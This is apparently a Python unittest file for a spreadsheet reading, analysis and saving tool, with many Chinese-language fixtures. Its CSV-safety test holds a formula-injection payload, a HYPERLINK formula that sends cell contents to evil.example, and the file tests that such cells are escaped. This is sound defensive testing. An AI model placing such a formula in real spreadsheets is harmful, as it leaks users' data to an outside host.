"""mopalu.sheet: streamed reading, describe, preview, saving that keeps what was not changed,
append, and analysis checked against figures computed here by plain Python."""

import csv
import datetime
import io
import json
import os
import random
import shutil
import subprocess
import sys
import tempfile
import unittest
import unittest.mock
import zipfile

from _repo import REPO, scratch, write
from _repo import run_script as run_sheet_script

import openpyxl
from mopalu import sheet as sheet_tool
from mopalu.sheets import csv_safe, write_csv
from mopalu.sheet.formula import evaluate
from mopalu.sheet import SheetError

SCRIPT = os.path.join(REPO, "resources", "sheet-tool", "sheet_ops.py")


def run_script(*args):
    return run_sheet_script(SCRIPT, *args)


def soffice(folder, *args):
    """LibreOffice with a profile of its own, so that a running office elsewhere does not matter."""
    if not shutil.which("soffice"):
        raise unittest.SkipTest("LibreOffice 不可用")
    subprocess.run(["soffice", "--headless", f"-env:UserInstallation=file://{folder}/lo", *args, "--outdir", folder],
                   capture_output=True, timeout=180, check=True)


def recalculated(folder, xlsx, sheet):
    """The values LibreOffice computes for one sheet of a workbook, as CSV rows of text."""
    soffice(folder, "--convert-to", f"csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,true,false,false,false,-1", xlsx)
    stem = os.path.splitext(os.path.basename(xlsx))[0]
    with open(os.path.join(folder, f"{stem}-{sheet}.csv"), encoding="utf-8") as f:
        return list(csv.reader(f))


def workbook_with_everything(folder):
    """Formulas, a merged range, a date format, a column width and a second sheet."""
    wb = openpyxl.Workbook()
    ws = wb.active
    ws.title = "销售"
    ws.append(["日期", "部门", "数量", "单价", "金额"])
    rows = [
        (datetime.datetime(2024, 1, 5), "销售部", 3, 2.5),
        (datetime.datetime(2024, 2, 6), "市场部", 4, 10),
        (datetime.datetime(2024, 3, 7), "销售部", 5, 1.25),
    ]
    for i, (day, dept, qty, price) in enumerate(rows, 2):
        ws.append([day, dept, qty, price, f"=C{i}*D{i}"])
        ws.cell(row=i, column=1).number_format = "yyyy/mm/dd"
    ws["A6"] = "合计"
    ws.merge_cells("A6:D6")
    ws["E6"] = "=SUM(E2:E4)"
    ws.column_dimensions["B"].width = 31
    other = wb.create_sheet("说明")
    other["A1"] = "不要动我"
    path = os.path.join(folder, "销售.xlsx")
    wb.save(path)
    return path


class Reading(unittest.TestCase):
    def test_xlsx_reader_matches_openpyxl_on_awkward_cells(self):
        folder = scratch(self)
        wb = openpyxl.Workbook()
        ws = wb.active
        ws["A1"], ws["C1"] = "名称", "值"
        ws["A3"] = True
        ws["B3"] = "a&b<c>"
        ws["C3"] = 1.5
        ws["D5"] = datetime.datetime(2024, 5, 6, 7, 8, 9)
        ws["A7"] = "=1+1"
        path = os.path.join(folder, "a.xlsx")
        wb.save(path)
        reader = sheet_tool.XlsxReader(path)
        rows = list(reader.rows("Sheet"))
        reader.close()
        self.assertEqual(rows[0], ["名称", None, "值"])
        self.assertEqual(rows[1], [])
        self.assertEqual(rows[2], [True, "a&b<c>", 1.5])
        self.assertEqual(rows[4], [None, None, None, datetime.datetime(2024, 5, 6, 7, 8, 9)])
        # a formula no program has calculated yet reads as written
        self.assertEqual(rows[6], ["=1+1"])

    def test_shared_rich_text_prefixed_tags_and_attribute_order(self):
        folder = scratch(self)
        path = os.path.join(folder, "hand.xlsx")
        sheet = (
            '<x:worksheet xmlns:x="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><x:sheetData>'
            '<x:row r="1"><x:c r="A1" t="s"><x:v>0</x:v></x:c><x:c t="s" r="B1"><x:v>1</x:v></x:c></x:row>'
            '<x:row r="2"/>'
            '<x:row r="3"><x:c r="B3"><x:v>42</x:v></x:c></x:row>'
            "</x:sheetData></x:worksheet>"
        )
        strings = (
            '<sst xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main">'
            "<si><r><t>甲</t></r><r><rPr><b/></rPr><t>乙</t></r><rPh><t>ジャ</t></rPh></si>"
            "<si><t>丙 &amp; 丁</t></si></sst>"
        )
        with zipfile.ZipFile(path, "w") as z:
            z.writestr("xl/workbook.xml", '<workbook xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"><sheets><sheet name="手写" sheetId="1" r:id="rId1"/></sheets></workbook>')
            z.writestr("xl/_rels/workbook.xml.rels", '<Relationships><Relationship Id="rId1" Target="worksheets/sheet1.xml"/></Relationships>')
            z.writestr("xl/worksheets/sheet1.xml", sheet)
            z.writestr("xl/sharedStrings.xml", strings)
        result = sheet_tool.preview(path, "-", 10)
        self.assertEqual(result["headers"], ["甲乙", "丙 & 丁"])
        self.assertEqual(result["rows"], [[None, None], [None, 42]])

    def test_csv_encodings_and_tsv(self):
        folder = scratch(self)
        text = "部门,金额,日期\n销售部,12.5,2024-01-05\n研发部,7,2024-02-01\n"
        cases = [
            ("gbk.csv", text.encode("gbk")),
            ("bom.csv", b"\xef\xbb\xbf" + text.encode("utf-8")),
            ("plain.csv", text.encode("utf-8")),
            ("tab.tsv", text.replace(",", "\t").encode("utf-8")),
        ]
        for name, data in cases:
            with self.subTest(name=name):
                path = write(folder, name, data)
                result = sheet_tool.preview(path, None, 200)
                self.assertEqual(result["headers"], ["部门", "金额", "日期"])
                self.assertEqual(result["rows"], [["销售部", 12.5, "2024-01-05"], ["研发部", 7, "2024-02-01"]])
                self.assertEqual(result["types"], ["text", "number", "date"])

    def test_failures_are_chinese(self):
        folder = scratch(self)
        ole = sheet_tool.OLE_MAGIC + b"\x00" * 504 + "EncryptedPackage".encode("utf-16-le") + b"\x00" * 64
        cases = [
            ("damaged.xlsx", b"PK\x03\x04 not really a zip", "文件已损坏"),
            ("text.xlsx", "只是文字".encode("utf-8"), "文件已损坏"),
            ("locked.xlsx", ole, "密码保护"),
            ("broken.xls", b"\x00\x01\x02garbage", "文件已损坏"),
            ("notes.docx", b"x", "不支持的表格格式"),
        ]
        for name, data, expected in cases:
            with self.subTest(name=name):
                path = write(folder, name, data)
                answer = run_script("describe", path)
                self.assertFalse(answer["success"])
                self.assertIn(expected, answer["error"])
        # a sheet part that never closes a row is not held whole in memory
        endless = os.path.join(folder, "endless.xlsx")
        with zipfile.ZipFile(endless, "w", zipfile.ZIP_DEFLATED) as z:
            z.writestr("xl/workbook.xml", '<workbook xmlns:r="r"><sheets><sheet name="S" sheetId="1" r:id="rId1"/></sheets></workbook>')
            z.writestr("xl/_rels/workbook.xml.rels", '<Relationships><Relationship Id="rId1" Target="worksheets/sheet1.xml"/></Relationships>')
            z.writestr("xl/worksheets/sheet1.xml", "<worksheet><sheetData><row r=\"1\">" + "<c r=\"A1\"><v>1</v></c>" * 3_000_000)
        with unittest.mock.patch.object(sheet_tool.xlsx, "MAX_ROW_BYTES", 8 * 1024 * 1024):
            with self.assertRaises(SheetError) as caught:
                sheet_tool.preview(endless, "-", 10)
        self.assertIn("文件已损坏", str(caught.exception))
        answer = run_script("preview", os.path.join(folder, "无此文件.xlsx"), "-", "200")
        self.assertEqual(answer, {"success": False, "error": "文件不存在：" + os.path.join(folder, "无此文件.xlsx")})


class Describe(unittest.TestCase):
    def test_sizes_types_sample_and_figures(self):
        folder = scratch(self)
        wb = openpyxl.Workbook()
        ws = wb.active
        ws.title = "数据"
        ws.append(["名称", "数量", "日期", "是否", "", "空列"])
        for i in range(12):
            ws.append([f"项{i}", i * 1.5 if i % 2 else i, datetime.date(2024, 1, i + 1), i % 2 == 0, None, None])
        ws.append([None, None])
        wb.create_sheet("空表")
        path = os.path.join(folder, "d.xlsx")
        wb.save(path)
        answer = run_script("describe", path)
        self.assertTrue(answer["success"])
        self.assertEqual(answer["fileName"], "d.xlsx")
        data, empty = answer["sheets"]
        self.assertEqual((data["name"], data["empty"], data["rows"], data["cols"]), ("数据", False, 12, 6))
        self.assertEqual(data["headers"], ["名称", "数量", "日期", "是否", "列5", "空列"])
        self.assertEqual(data["types"], ["text", "number", "date", "bool", "empty", "empty"])
        self.assertEqual(len(data["sample"]), sheet_tool.SAMPLE_ROWS)
        self.assertEqual(data["sample"][1], ["项1", 1.5, "2024-01-02", False, None, None])
        numbers = [i * 1.5 if i % 2 else i for i in range(12)]
        self.assertEqual(data["stats"], [{
            "col": 1, "header": "数量", "count": 12, "sum": sum(numbers), "mean": sum(numbers) / 12,
            "min": 0, "max": 16.5,
        }])
        self.assertEqual((empty["name"], empty["empty"]), ("空表", True))


class NumberRule(unittest.TestCase):
    """One rule for numbers: describe, analysis and filters agree with each other, with plain
    Python over the same data, and with LibreOffice's SUMIF and COUNTIF."""

    def test_which_texts_are_numbers(self):
        cases = [
            ("1,234.50", 1234.5), (" 12 ", 12), ("-0.5", -0.5), ("+3", 3), ("1,234,567", 1234567), ("0", 0),
            ("N/A", None), ("-", None), ("", None), ("007", None), ("1,23", None), ("12,3456", None),
            ("123456789012345678", None), ("1e5", None), ("¥12", None), (True, None), (float("nan"), None), (7.25, 7.25),
        ]
        for value, expected in cases:
            with self.subTest(value=value):
                self.assertEqual(sheet_tool.as_number(value), expected)

    def test_mixed_amount_column_against_libreoffice_and_fsum(self):
        import math

        folder = scratch(self)
        rnd = random.Random(34)
        junk = ["N/A", "-", "待定", "", "—"]
        rows = []
        for i in range(4000):
            dept = rnd.choice(["销售部", "市场部", "研发部"])
            pick = rnd.random()
            if pick < 0.05:
                amount = rnd.choice(junk)
            elif pick < 0.10:
                amount = f"{rnd.uniform(-500, 3000):,.2f}"
            else:
                amount = round(rnd.uniform(-500, 3000), 2)
            rows.append((dept, amount))
        buf = io.StringIO()
        writer = csv.writer(buf, lineterminator="\n")
        writer.writerow(["部门", "金额"])
        writer.writerows(rows)
        path = write(folder, "账.csv", buf.getvalue().encode("utf-8"))

        def number(v):
            return float(v.replace(",", "")) if isinstance(v, str) and v and v not in junk else (v if isinstance(v, float) else None)

        numbers = [(d, number(a)) for d, a in rows if number(a) is not None]
        truth = {
            "sum": math.fsum(n for _, n in numbers),
            "big_sales": math.fsum(n for d, n in numbers if n > 1000 and d == "销售部"),
            "big_sales_count": sum(1 for d, n in numbers if n > 1000 and d == "销售部"),
            "negative": sum(1 for _, n in numbers if n < 0),
        }
        # LibreOffice reads the same CSV and computes the same figures with its own formulas
        soffice(folder, "--infilter=CSV:44,34,76", "--convert-to", "xlsx", path)
        book = os.path.join(folder, "账.xlsx")
        wb = openpyxl.load_workbook(book)
        data = wb.worksheets[0].title
        f = wb.create_sheet("算")
        f.append([f"=SUM('{data}'!B:B)", f"=SUMIFS('{data}'!B:B,'{data}'!B:B,\">1000\",'{data}'!A:A,\"销售部\")",
                  f"=COUNTIFS('{data}'!B:B,\">1000\",'{data}'!A:A,\"销售部\")", f"=COUNTIF('{data}'!B:B,\"<0\")"])
        wb.save(book)
        office = [float(v) for v in recalculated(folder, book, "算")[0]]
        self.assertAlmostEqual(office[0], truth["sum"], places=6)
        self.assertAlmostEqual(office[1], truth["big_sales"], places=6)
        self.assertEqual(office[2:], [truth["big_sales_count"], truth["negative"]])

        described = sheet_tool.describe(path)["sheets"][0]
        self.assertEqual(described["types"], ["text", "number"])
        self.assertEqual(described["misfits"][1], len(rows) - len(numbers) - sum(1 for _, a in rows if a == ""))
        stats = described["stats"][0]
        self.assertEqual(stats["count"], len(numbers))
        self.assertAlmostEqual(stats["sum"], truth["sum"], places=6)

        big = {"filters": [{"column": "金额", "op": ">", "value": "1000"}, {"column": "部门", "op": "=", "value": "销售部"}],
               "aggregates": [{"column": "金额", "fn": "sum"}, {"column": "金额", "fn": "count"}, {"column": "金额", "fn": "mean"}]}
        total, count, mean = sheet_tool.analyze(path, big)["rows"][0]
        self.assertAlmostEqual(total, truth["big_sales"], places=6)
        self.assertEqual(count, truth["big_sales_count"])
        self.assertAlmostEqual(mean, truth["big_sales"] / truth["big_sales_count"], places=9)
        negative = sheet_tool.analyze(path, {"filters": [{"column": "金额", "op": "<", "value": 0}]})
        self.assertEqual(negative["matched"], truth["negative"])
        # the whole column's count and mean use the same cells as describe
        whole = sheet_tool.analyze(path, {"aggregates": [{"column": "金额", "fn": "count"}, {"column": "金额", "fn": "mean"}]})
        self.assertEqual(whole["rows"][0][0], stats["count"])
        self.assertAlmostEqual(whole["rows"][0][1], stats["mean"], places=9)

    def test_filters_on_a_column_of_numbers_dates_and_text(self):
        cells = [1500, "N/A", "-", "1,234.50", -20, None, "2024-03-01", "甲"]
        cases = [
            (">", "1000", [1500, "1,234.50"]),
            ("<", "0", [-20]),
            ("<=", 1500, [1500, "1,234.50", -20]),
            ("=", "1234.5", ["1,234.50"]),
            ("!=", "1500", ["N/A", "-", "1,234.50", -20, None, "2024-03-01", "甲"]),
            (">=", "2024-01-01", ["2024-03-01"]),
            # text against text only: numbers and dates are never "greater than M"
            (">", "M", ["N/A", "甲"]),
            ("<", "M", ["-"]),
        ]
        for op, wanted, expected in cases:
            with self.subTest(op=op, wanted=wanted):
                self.assertEqual([c for c in cells if sheet_tool.analyze_matches(c, op, wanted)], expected)


class HeaderRow(unittest.TestCase):
    def test_a_title_or_blank_rows_above_the_header_are_not_the_header(self):
        cases = [
            ("title", [["2024年销售报表"], [], ["部门", "金额"], ["销售部", 1]], 2, ["部门", "金额"]),
            ("blank rows", [[], [None, "Clicks", "CTR"], [None, 5, 0.1]], 1, ["列1", "Clicks", "CTR"]),
            ("plain", [["部门", "金额"], ["销售部", 1]], 0, ["部门", "金额"]),
            ("one column", [["名称"], ["甲"], ["乙"]], 0, ["名称"]),
            ("a number row is data, not a header", [["说明"], [1, 2], [3, 4]], 0, ["说明"]),
        ]
        for label, rows, above, headers in cases:
            with self.subTest(label):
                described = sheet_tool.describe_sheet("s", rows)
                self.assertEqual((described["headerRow"], described["headers"][: len(headers)]), (above, headers))

    def test_the_page_sees_the_real_header_of_a_titled_workbook_and_edits_land_below_it(self):
        folder = scratch(self)
        wb = openpyxl.Workbook()
        ws = wb.active
        ws.append(["2024年销售报表"])
        ws.merge_cells("A1:B1")
        ws.append(["部门", "金额"])
        ws.append(["销售部", 1000])
        path = os.path.join(folder, "t.xlsx")
        wb.save(path)
        preview = sheet_tool.preview(path, "-", 10)
        self.assertEqual((preview["headerRow"], preview["headers"], preview["types"]), (1, ["部门", "金额"], ["text", "number"]))
        total = sheet_tool.analyze(path, {"aggregates": [{"column": "金额", "fn": "sum"}]})
        self.assertEqual(total["rows"], [[1000]])


class Saving(unittest.TestCase):
    def test_one_edit_keeps_formulas_merges_formats_widths_and_other_sheets(self):
        folder = scratch(self)
        path = workbook_with_everything(folder)
        value = {"sheets": [{"name": "销售", "source": "销售", "ops": [{"op": "set", "r": 2, "c": 2, "v": 40}]}]}
        data = write(folder, "data.json", json.dumps(value, ensure_ascii=False))
        answer = run_script("write", path, data)
        self.assertTrue(answer["success"], answer)
        wb = openpyxl.load_workbook(path)
        ws = wb["销售"]
        self.assertEqual(ws["C3"].value, 40)
        self.assertEqual(ws["E3"].value, "=C3*D3")
        self.assertEqual(ws["E6"].value, "=SUM(E2:E4)")
        self.assertEqual([str(r) for r in ws.merged_cells.ranges], ["A6:D6"])
        self.assertEqual(ws["A2"].number_format, "yyyy/mm/dd")
        self.assertEqual(ws["A2"].value, datetime.datetime(2024, 1, 5))
        self.assertEqual(ws.column_dimensions["B"].width, 31)
        self.assertEqual(wb.sheetnames, ["销售", "说明"])
        self.assertEqual(wb["说明"]["A1"].value, "不要动我")

    def test_rows_and_columns_inserted_deleted_and_a_new_sheet(self):
        folder = scratch(self)
        path = workbook_with_everything(folder)
        value = {"sheets": [
            {"name": "销售", "source": "销售", "ops": [
                {"op": "insertRows", "at": 2, "count": 1},
                {"op": "set", "r": 2, "c": 1, "v": "新部门"},
                {"op": "set", "r": 2, "c": 0, "v": "2024-09-09"},
                {"op": "deleteCols", "at": 3, "count": 1},
                {"op": "set", "r": 1, "c": 1, "v": "=HYPERLINK(\"x\")"},
            ]},
            {"name": "汇总/结果", "headers": ["部门", "金额(求和)"], "rows": [["销售部", 13.75], ["市场部", 40]]},
        ]}
        answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
        self.assertTrue(answer["success"], answer)
        wb = openpyxl.load_workbook(path)
        ws = wb["销售"]
        self.assertEqual([c.value for c in ws[3]][:2], [datetime.datetime(2024, 9, 9), "新部门"])
        self.assertEqual(ws["D1"].value, "金额")
        # typed text that looks like a formula stays text
        self.assertEqual(ws["B2"].value, "=HYPERLINK(\"x\")")
        self.assertEqual(ws["B2"].data_type, "s")
        self.assertEqual(wb.sheetnames, ["销售", "说明", "汇总_结果"])
        self.assertEqual([[c.value for c in r] for r in wb["汇总_结果"].iter_rows()], [["部门", "金额(求和)"], ["销售部", 13.75], ["市场部", 40]])

    def test_csv_keeps_its_encoding_and_delimiter(self):
        folder = scratch(self)
        cases = [("gbk.csv", "gbk", ","), ("bom.csv", "utf-8-sig", ","), ("semi.csv", "utf-8", ";")]
        for name, encoding, delimiter in cases:
            with self.subTest(name=name):
                text = f"部门{delimiter}金额\r\n销售部{delimiter}1\r\n研发部{delimiter}2\r\n"
                path = write(folder, name, text.encode(encoding))
                value = {"sheets": [{"name": "x", "source": os.path.splitext(name)[0], "ops": [{"op": "set", "r": 2, "c": 0, "v": "市场部"}]}]}
                answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
                self.assertTrue(answer["success"], answer)
                with open(path, "rb") as f:
                    self.assertEqual(f.read(), text.replace("研发部", "市场部").encode(encoding))

    def test_xls_from_libreoffice_is_read_and_saved_as_xlsx_beside_it(self):
        if not shutil.which("soffice"):
            self.skipTest("LibreOffice 不可用")
        folder = scratch(self)
        wb = openpyxl.Workbook()
        wb.active.title = "表"
        for row in (["部门", "金额", "日期"], ["销售部", 12.5, datetime.datetime(2024, 1, 5)], ["研发部", 7, datetime.datetime(2024, 2, 1)]):
            wb.active.append(row)
        wb.active["C2"].number_format = wb.active["C3"].number_format = "yyyy-mm-dd"
        source = os.path.join(folder, "表.xlsx")
        wb.save(source)
        os.rename(source, os.path.join(folder, "源.xlsx"))
        source = os.path.join(folder, "源.xlsx")
        subprocess.run(["soffice", "--headless", f"-env:UserInstallation=file://{folder}/lo", "--convert-to", "xls", "--outdir", folder, source],
                       capture_output=True, timeout=120, check=True)
        os.rename(os.path.join(folder, "源.xls"), os.path.join(folder, "表.xls"))
        xls = os.path.join(folder, "表.xls")
        preview = run_script("preview", xls, "-", "200")
        self.assertTrue(preview["success"], preview)
        self.assertEqual(preview["headers"], ["部门", "金额", "日期"])
        self.assertEqual(preview["rows"], [["销售部", 12.5, "2024-01-05"], ["研发部", 7, "2024-02-01"]])
        self.assertEqual(preview["types"], ["text", "number", "date"])
        value = {"sheets": [{"name": preview["sheet"], "source": preview["sheet"], "ops": [{"op": "set", "r": 2, "c": 1, "v": 8}]}]}
        answer = run_script("write", xls, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
        self.assertTrue(answer["success"], answer)
        self.assertEqual(answer["path"], os.path.join(folder, "表.xlsx"))
        self.assertIn(".xls 格式只能读取", answer["message"])
        ws = openpyxl.load_workbook(answer["path"]).active
        self.assertEqual([[c.value for c in r] for r in ws.iter_rows()], [["部门", "金额", "日期"], ["销售部", 12.5, datetime.datetime(2024, 1, 5)], ["研发部", 8, datetime.datetime(2024, 2, 1)]])

    def test_new_workbook_replaced_whole(self):
        folder = scratch(self)
        path = workbook_with_everything(folder)
        value = {"replace": True, "sheets": [{"name": "生成", "headers": ["日期", "值"], "rows": [["2024-03-01", 1], ["=cmd", 2]]}]}
        answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
        self.assertTrue(answer["success"], answer)
        wb = openpyxl.load_workbook(path)
        self.assertEqual(wb.sheetnames, ["生成"])
        self.assertEqual(wb["生成"]["A2"].value, datetime.datetime(2024, 3, 1))
        self.assertEqual(wb["生成"]["A3"].data_type, "s")


FIXTURES = os.path.join(REPO, "tests", "fixtures", "sheet")


def parts(path):
    with zipfile.ZipFile(path) as z:
        return {name: z.read(name) for name in z.namelist()}


def fixture_copy(case, name):
    folder = scratch(case)
    path = os.path.join(folder, name)
    shutil.copy(os.path.join(FIXTURES, name), path)
    return folder, path


def save(folder, path, sheet, ops):
    value = {"sheets": [{"name": sheet, "source": sheet, "ops": ops}]}
    answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
    assert answer.get("success"), answer
    return answer


class CsvSafety(unittest.TestCase):
    def test_cells_that_start_like_formulas_are_text_in_libreoffice_and_read_back_as_written(self):
        folder = scratch(self)
        evil = '=HYPERLINK("http://evil.example/?x="&A1,"点我")'
        cells = [evil, "+1+1", "-2+3", "@SUM(A1)", "\r=1", "=1", "-5", "+3.5", "-", "普通"]
        value = {"replace": True, "sheets": [{"name": "s", "headers": ["值"], "rows": [[c] for c in cells]}]}
        path = os.path.join(folder, "out.csv")
        answer = run_script("write", path, write(folder, "d.json", json.dumps(value, ensure_ascii=False)))
        self.assertTrue(answer["success"], answer)
        self.assertEqual([r[0] for r in sheet_tool.preview(path, "-", 50)["rows"]], [-5 if c == "-5" else c for c in cells])
        self.assertEqual(csv_safe("\t=1"), "'\t=1")
        # the conversions write CSV the same way
        converted = os.path.join(folder, "converted.csv")
        write_csv([("s", [[evil, -5, "-5", "普通"]])], converted)
        with open(converted, encoding="utf-8-sig") as f:
            self.assertEqual(next(csv.reader(f)), ["'" + evil, "-5", "-5", "普通"])
        soffice(folder, "--infilter=CSV:44,34,76", "--convert-to", "xlsx", path)
        ws = openpyxl.load_workbook(os.path.join(folder, "out.xlsx")).active
        got = [(c.value, c.data_type) for (c,) in ws.iter_rows(min_row=2, max_col=1)]
        self.assertEqual([t for _, t in got], ["s"] * 6 + ["n", "n", "s", "s"])
        self.assertEqual([v for v, _ in got][6:8], [-5, 3.5])


class FormulasWithoutResults(unittest.TestCase):
    """Workbooks written by scripts hold formulas without results: they are computed where they
    can be, marked as formulas, and never make a number column text."""

    def test_common_formulas_are_computed(self):
        cells = {(1, 1): 2, (2, 1): 3.5, (3, 1): "x", (1, 2): 4, (2, 2): None, (3, 2): "1,000"}

        def lookup(col, row):
            return cells.get((col, row))

        cases = [
            # unary minus binds before "^", as in spreadsheet programs
            ("=A1*B1", 7.0), ("=A1+A2-B1", 2.5), ("=-A1^2", 4), ("=(A1+A2)/4", 1.5), ("=A1%", 0.02),
            ("=SUM(A1:B2)", 9.5), ("=AVERAGE(A1:A2)", 3), ("=COUNT(A1:C2)", 3), ("=COUNTA(A1:C2)", 5),
            ("=MIN(A1:B2)", 2), ("=MAX(A1:B2,10)", 10), ("=ROUND(B1*3,0)", 11), ("=ABS(-A1)", 2),
            ("=C1&A1", "x2"), ("=A1>B1", False), ("=B2+1", 1), ("=0.1+0.2", 0.3),
            ("=C3+A1", 2), ("=A1/0", None), ("=VLOOKUP(A1,A1:B2,2)", None), ("=Other!A1", None), ("=C1*2", None),
            ("=SUM(A1:B2", None),
        ]
        for formula, expected in cases:
            with self.subTest(formula=formula):
                self.assertEqual(evaluate(formula, lookup), expected)

    def test_a_script_written_workbook_describes_and_previews_with_results(self):
        import math

        path = os.path.join(FIXTURES, "openpyxl-sales.xlsx")
        ws = openpyxl.load_workbook(path)["销售"]
        amounts = [ws.cell(r, 3).value * ws.cell(r, 4).value for r in range(2, 22)]
        described = {s["name"]: s for s in sheet_tool.describe(path)["sheets"]}
        sales = described["销售"]
        self.assertEqual(sales["types"], ["date", "text", "number", "number", "number"])
        stats = {s["header"]: s for s in sales["stats"]}
        # the total row's own SUM counts too: twice the column's sum
        self.assertAlmostEqual(stats["金额"]["sum"], 2 * math.fsum(amounts), places=6)
        self.assertEqual(stats["金额"]["count"], 21)
        # a formula into another sheet is not computed here: it stays a formula, not text
        self.assertEqual(described["汇总"]["types"][1], "formula")
        preview = sheet_tool.preview(path, "销售", 50)
        self.assertAlmostEqual(preview["rows"][0][4], amounts[0], places=9)
        self.assertIn([0, 4, "=C2*D2"], preview["formulas"])
        other = sheet_tool.preview(path, "汇总", 50)
        self.assertEqual(other["rows"][0][1], "=销售!E5")

    def test_a_total_above_its_column_is_computed_in_the_preview(self):
        folder = scratch(self)
        wb = openpyxl.Workbook()
        ws = wb.active
        ws.append(["项目", "金额"])
        ws.append(["合计", "=SUM(B3:B5)"])
        for name, amount in (("甲", 1.5), ("乙", 2), ("丙", "=B3*2")):
            ws.append([name, amount])
        path = os.path.join(folder, "top.xlsx")
        wb.save(path)
        self.assertEqual([r[1] for r in sheet_tool.preview(path, "-", 10)["rows"]], [6.5, 1.5, 2, 3])

    def test_a_shared_formula_without_results_is_computed_in_every_cell(self):
        path = os.path.join(FIXTURES, "xlsx-populate-ranges.xlsx")
        preview = sheet_tool.preview(path, "-", 50)
        self.assertEqual(preview["types"][3], "number")
        for row in preview["rows"]:
            self.assertAlmostEqual(row[3], row[1] / row[2], places=12)
        self.assertEqual(preview["formulas"][1], [1, 3, "=B4/C4"])


class Layout(unittest.TestCase):
    def test_preview_tells_number_formats_widths_and_merges_as_the_file_has_them(self):
        cases = [
            ("libreoffice-sales.xlsx", ["yyyy\\-mm\\-dd", None, None, "\\¥#,##0.00", "#,##0.00"], [None, 18.0], [[21, 0, 21, 3]]),
            ("openpyxl-sales.xlsx", ["yyyy-mm-dd", None, None, '"¥"#,##0.00', "#,##0.00"], [None, 18.0], [[21, 0, 21, 3]]),
            ("xlsx-populate-ranges.xlsx", [None, "#,##0", "#,##0", "0.00%"], [None, None, 11.7109375, 12.0], []),
        ]
        for name, formats, widths, merges in cases:
            with self.subTest(name=name):
                preview = sheet_tool.preview(os.path.join(FIXTURES, name), "-", 10)
                table = preview["numberFormats"]
                first = [table[i - 1] if i else None for i in preview["styles"][0]]
                self.assertEqual((first, preview["widths"], preview["merges"]), (formats, widths, merges))

    def test_every_cell_has_the_format_openpyxl_reads_for_it_in_the_preview_and_the_cache(self):
        folder = scratch(self)
        for name in ("openpyxl-formats.xlsx", "libreoffice-formats.xlsx", "libreoffice-sales.xlsx"):
            with self.subTest(name=name):
                path = os.path.join(FIXTURES, name)
                preview = sheet_tool.preview(path, "-", 200)
                cache = os.path.join(folder, name)
                sheet_tool.build_cache(path, "-", cache)
                with open(os.path.join(cache, "rows.0.jsonl"), encoding="utf-8") as f:
                    cached = [json.loads(line).get("s") for line in f]
                ws = openpyxl.load_workbook(path).worksheets[0]
                table = preview["numberFormats"]
                self.assertTrue(table)
                for i, row in enumerate(ws.iter_rows(min_row=preview["headerRow"] + 2)):
                    want = [c.number_format if c.number_format != "General" and c.value is not None else None for c in row]
                    for styles in (preview["styles"][i] if i < len(preview["styles"]) else None, cached[i] if i < len(cached) else None):
                        got = [table[k - 1] if k else None for k in styles or []]
                        got += [None] * (len(want) - len(got))
                        self.assertEqual(got[:len(want)], want, (i, row[0].coordinate))


class RoundTrip(unittest.TestCase):
    """Files others made, opened, edited and saved: what the edit does not touch stays as it was."""

    def test_one_edit_changes_only_its_row_and_keeps_every_stored_result(self):
        folder, path = fixture_copy(self, "libreoffice-sales.xlsx")
        before = parts(path)
        values_before = [[c.value for c in r] for r in openpyxl.load_workbook(path, data_only=True)["销售"].iter_rows()]
        answer = save(folder, path, "销售", [{"op": "set", "r": 2, "c": 1, "v": "市场部"}])
        # no formula reads the department: every stored result stays
        self.assertEqual(answer["recalculated"], 0)
        after = parts(path)
        self.assertEqual(sorted(after), sorted(before))
        changed = sorted(n for n in before if before[n] != after[n])
        self.assertEqual(changed, ["xl/workbook.xml", "xl/worksheets/sheet1.xml"])
        # outside the edited row the sheet's XML is the same bytes
        import re

        row3 = re.compile(rb'<row r="3".*?</row>', re.S)
        self.assertEqual(row3.sub(b"", before["xl/worksheets/sheet1.xml"]), row3.sub(b"", after["xl/worksheets/sheet1.xml"]))
        self.assertIn(b'fullCalcOnLoad="1"', after["xl/workbook.xml"])
        wb = openpyxl.load_workbook(path)
        self.assertEqual(wb["销售"]["E3"].value, "=C3*D3")
        self.assertEqual(wb["销售"]["E22"].value, "=SUM(E2:E21)")
        values = [[c.value for c in r] for r in openpyxl.load_workbook(path, data_only=True)["销售"].iter_rows()]
        values_before[2][1] = "市场部"
        self.assertEqual(values, values_before)
        described = sheet_tool.describe(path)["sheets"][0]
        self.assertEqual(described["types"][4], "number")
        self.assertAlmostEqual(described["stats"][-1]["sum"], sum(r[4] for r in values_before[1:]), places=6)

    def test_an_edit_drops_only_the_results_it_changes_and_libreoffice_computes_them(self):
        folder, path = fixture_copy(self, "libreoffice-sales.xlsx")
        before = openpyxl.load_workbook(path, data_only=True)
        answer = save(folder, path, "销售", [{"op": "set", "r": 2, "c": 2, "v": 100}])
        # E3 reads C3, the total reads E3, the summary's total reads the column; the rest keep theirs
        self.assertEqual(answer["recalculated"], 3)
        after = openpyxl.load_workbook(path, data_only=True)
        self.assertEqual([after["销售"]["E3"].value, after["销售"]["E22"].value, after["汇总"]["B1"].value], [None, None, None])
        self.assertEqual([after["销售"]["E2"].value, after["汇总"]["B2"].value], [before["销售"]["E2"].value, before["汇总"]["B2"].value])
        office = recalculated(folder, path, "汇总")
        price = before["销售"]["D3"].value
        self.assertAlmostEqual(float(office[0][1]), before["汇总"]["B1"].value - before["销售"]["E3"].value + 100 * price, places=6)

    def test_inserted_and_deleted_rows_and_columns_move_everything_that_points_at_cells(self):
        folder, path = fixture_copy(self, "libreoffice-sales.xlsx")
        save(folder, path, "销售", [{"op": "insertRows", "at": 2, "count": 1}, {"op": "set", "r": 2, "c": 2, "v": 10},
                                    {"op": "set", "r": 2, "c": 3, "v": 1.5}, {"op": "set", "r": 2, "c": 4, "v": "=C3*D3", "f": True}])
        got = parts(path)
        sheet = got["xl/worksheets/sheet1.xml"]
        self.assertIn(b'<mergeCell ref="A23:D23"/>', sheet)
        self.assertIn(b'sqref="E2:E22"', sheet)
        self.assertIn(b'sqref="B2:B22"', sheet)
